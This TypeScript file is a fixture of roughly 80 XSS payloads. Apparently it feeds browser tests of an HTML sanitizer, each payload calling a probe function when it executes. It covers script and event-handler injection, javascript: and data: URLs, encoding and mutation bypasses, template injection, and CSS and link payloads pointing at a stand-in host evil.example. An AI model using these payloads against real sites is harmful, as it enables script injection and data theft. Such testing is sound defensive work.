/**
 * Hostile HTML: each payload, if anything in it ever ran, calls `__xss(<its id>)`, a probe the
 * browser tests install in every window. The ones that cannot reach the probe (vbscript:, a
 * foreign page, a tab-napping link) are caught by what they leave in the page instead: links and
 * sources with a script scheme, requests to another host.
 *
 * Order matters where they are joined into one text: the payloads that leave a tag open or swallow
 * what follows them come last, so that each of the others is parsed on its own.
 */
export interface XssPayload {
  id: number
  html: string
}

/** `PROBE` stands for the call of the probe with the payload's id. */
const templates: string[] = [
  // script elements
  '<script>PROBE</script>',
  '<SCRIPT>PROBE</SCRIPT>',
  '<script src="data:text/javascript,PROBE"></script>',
  '<scr<script>ipt>PROBE</scr</script>ipt>',
  '"><script>PROBE</script>',
  '<svg><script>PROBE</script></svg>',
  '<svg><script href="data:text/javascript,PROBE"/></svg>',
  // event handlers
  '<img src=x onerror=PROBE>',
  '<IMG SRC=x OnErRoR=PROBE>',
  "'><img src=x onerror=PROBE>",
  '<img src="x" onerror="javascript:PROBE">',
  '<img src=x onerror=PROBE_ENTITIES>',
  '<svg onload=PROBE>',
  '<svg/onload=PROBE>',
  '<svg><animate onbegin=PROBE attributeName=x dur=1s></animate></svg>',
  '<svg><set attributeName=onmouseover to=PROBE></set></svg>',
  '<body onload=PROBE>',
  '<details open ontoggle=PROBE><summary>详情</summary></details>',
  '<video><source onerror=PROBE></video>',
  '<video src=x onerror=PROBE></video>',
  '<audio src=x onerror=PROBE></audio>',
  '<input autofocus onfocus=PROBE>',
  '<select autofocus onfocus=PROBE></select>',
  '<marquee onstart=PROBE>走马灯</marquee>',
  '<div onmouseover=PROBE onclick=PROBE>悬停</div>',
  '<svg><foreignObject><img src=x onerror=PROBE></foreignObject></svg>',
  '<isindex type=image src=x onerror=PROBE>',
  // script and data addresses in links, sources and actions
  '<a href="javascript:PROBE">点我</a>',
  '<a href="JaVaScRiPt:PROBE">大小写</a>',
  '<a href="  javascript:PROBE">前导空格</a>',
  '<a href="jav&#x09;ascript:PROBE">制表符</a>',
  '<a href="java\nscript:PROBE">换行</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;PROBE">实体</a>',
  '<a href="&#x6A;avascript&colon;PROBE">十六进制实体</a>',
  '<a href="vbscript:msgbox(PROBE)">vbscript</a>',
  '<a href="data:text/html,&lt;script&gt;opener.PROBE&lt;/script&gt;">data 链接</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5vcGVuZXIuX194c3MoMSk8L3NjcmlwdD4=">base64</a>',
  '<svg><a xlink:href="javascript:PROBE"><text x="10" y="20">矢量链接</text></a></svg>',
  '<svg><a href="javascript:PROBE"><text x="10" y="20">矢量链接二</text></a></svg>',
  '<img srcset="javascript:PROBE 1x, x 2x">',
  '<picture><source srcset="javascript:PROBE"><img src=x></picture>',
  '<form action="javascript:PROBE"><input type=submit value="提交"></form>',
  '<form><button formaction="javascript:PROBE">领取</button></form>',
  '<video poster="javascript:PROBE"></video>',
  '<table background="javascript:PROBE"><tr><td>表格</td></tr></table>',
  // frames, objects and embeds
  '<iframe src="javascript:parent.PROBE"></iframe>',
  '<iframe srcdoc="&lt;script&gt;parent.PROBE&lt;/script&gt;"></iframe>',
  '<iframe src="data:text/html,&lt;script&gt;parent.PROBE&lt;/script&gt;"></iframe>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<object data="javascript:parent.PROBE"></object>',
  '<object data="data:text/html,&lt;script&gt;parent.PROBE&lt;/script&gt;"></object>',
  '<embed src="javascript:parent.PROBE">',
  '<embed src="data:image/svg+xml,&lt;svg xmlns=&quot;http://www.w3.org/2000/svg&quot; onload=&quot;parent.PROBE&quot;/&gt;">',
  // page-wide tags
  '<meta http-equiv="refresh" content="0;url=javascript:PROBE">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="javascript:PROBE//"><a href="x">相对链接</a>',
  '<base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/steal.css">',
  '<a target="_blank" href="https://evil.example/tab">新窗口</a>',
  '<a href="//evil.example/">协议相对</a>',
  // CSS
  '<div style="background:url(javascript:PROBE)">背景</div>',
  '<div style="width:expression(PROBE)">表达式</div>',
  '<div style="background-image:url(&quot;javascript:PROBE&quot;)">引号背景</div>',
  '<div style="behavior:url(https://evil.example/x.htc);-moz-binding:url(https://evil.example/x.xml#x)">绑定</div>',
  '<style>@import "https://evil.example/steal.css";</style>',
  '<style>input[value^="1"]{background:url(https://evil.example/leak?v=1)}</style>',
  '<div style="position:fixed;inset:0;z-index:99999;background:red">覆盖整页</div>',
  '<img src="https://evil.example/pixel.gif" alt="">',
  // templates as text
  "{{constructor.constructor('PROBE')()}}",
  '<div v-html="\'<img src=x onerror=PROBE>\'">模板</div>',
  // swallowing and mutation tricks (last: they may hide what follows them)
  '<template><img src=x onerror=PROBE></template>',
  '<math><mtext><table><mglyph><style><img src=x onerror=PROBE>',
  '<noscript><p title="</noscript><img src=x onerror=PROBE>"></noscript>',
  '<svg></p><style><a id="</style><img src=x onerror=PROBE>">',
  '<xmp><img src=x onerror=PROBE></xmp>',
  '<textarea autofocus onfocus=PROBE><img src=x onerror=PROBE></textarea>',
  '<title><img src=x onerror=PROBE></title>',
  '<img src=x onerror=PROBE',
]

/** `__xss(id)` with every character written as an HTML entity. */
function entityProbe(id: number): string {
  return [...`__xss(${id})`].map((character) => `&#${character.charCodeAt(0)};`).join('')
}

export const xssPayloads: readonly XssPayload[] = templates.map((template, index) => {
  const id = index + 1
  return {
    id,
    html: template.replaceAll('PROBE_ENTITIES', entityProbe(id)).replaceAll('PROBE', `__xss(${id})`),
  }
})

/** Every payload in one text, in order. */
export const allPayloads = xssPayloads.map((payload) => payload.html).join('\n')
